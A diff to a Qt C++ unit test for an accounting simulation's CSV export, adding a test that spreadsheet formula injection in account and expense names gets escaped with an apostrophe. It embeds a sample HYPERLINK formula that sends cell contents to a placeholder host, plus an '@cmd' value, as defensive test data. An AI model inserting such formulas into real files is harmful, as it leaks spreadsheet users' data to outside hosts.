@@ -9,11 +9,13 @@
 #include "Money.h"
 #include "PostingSimulation.h"
 #include "RuleSetFixture.h"
+#include "SimulationTables.h"
 #include "SimulationTerms.h"
 #include "SqlProvider.h"
 #include "TableWriter.h"
 #include "TestDatabase.h"
 
+#include <QFile>
 #include <QTemporaryDir>
 #include <QTest>
 
@@ -104,6 +106,8 @@ private slots:
     void anXlsxWorkbookIsReadLikeCsv();
     void aStoppedRunGivesNoResult_data() { addBackendRows(); }
     void aStoppedRunGivesNoResult();
+    void savedTablesGuardNamesButNotAmounts_data() { addBackendRows(); }
+    void savedTablesGuardNamesButNotAmounts();
 };
 
 void TestPostingSimulation::amountsAreReadToTheCent_data()
@@ -522,6 +526,41 @@ void TestPostingSimulation::aStoppedRunGivesNoResult()
     QVERIFY(result);
     QCOMPARE(result->lines, 10000);
     QCOMPARE(told, QList<int>({ 4096, 8192, 10000 }));
+}
+
+// The tables saved as CSV: a master's name that a spreadsheet would run as a formula goes behind
+// an apostrophe; an amount, negative ones included, stays the number it is.
+void TestPostingSimulation::savedTablesGuardNamesButNotAmounts()
+{
+    VARDEL_TEST_DATABASE(database, Content::EmptySchema);
+    seedCleanSet(database.database());
+    run(database.database(),
+        QStringLiteral("UPDATE NM_CTACO SET NOM_CUEN = '=HYPERLINK(\"http://x/?\"&A1,\"clic\")' "
+                       "WHERE COD_CUEN = '250505'"));
+    run(database.database(),
+        QStringLiteral("UPDATE NM_GACON SET NOM_GAST = '@cmd' WHERE COD_GAST = 1"));
+    const Run run = simulate(database, { "C,1,10,1000.10", "A,7,1,-0.30", "C,2,30,-5.00" });
+    QVERIFY(run.result);
+    QTemporaryDir folder;
+    const auto saved = [&](SimulationTables::Table table) {
+        const QString path = folder.filePath(QStringLiteral("tabla.csv"));
+        QString error;
+        if (!SimulationTables::save(TableFormat::Csv, path, table, {}, *run.result, error))
+            return error.toUtf8();
+        QFile file(path);
+        return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray();
+    };
+
+    const QByteArray accounts = saved(SimulationTables::Table::Accounts);
+    QVERIFY2(accounts.contains("\"250505\",\"'=HYPERLINK(\"\"http://x/?\"\"&A1,\"\"clic\"\")\","
+                               "\"0.30\",\"1000.10\",\"-999.80\"\r\n"),
+        accounts.constData());
+    const QByteArray expenses = saved(SimulationTables::Table::Expenses);
+    QVERIFY2(expenses.contains("1,\"'@cmd\",\"0.30\",\"0.30\",\"0.00\"\r\n"), expenses.constData());
+    const QByteArray findings = saved(SimulationTables::Table::Findings);
+    QVERIFY2(findings.contains(",2,30,\"-5.00\","), findings.constData());
+    for (const QByteArray &csv : { accounts, expenses, findings })
+        QVERIFY2(!csv.contains(",\"'-"), csv.constData());
 }
 
 QTEST_GUILESS_MAIN(TestPostingSimulation)
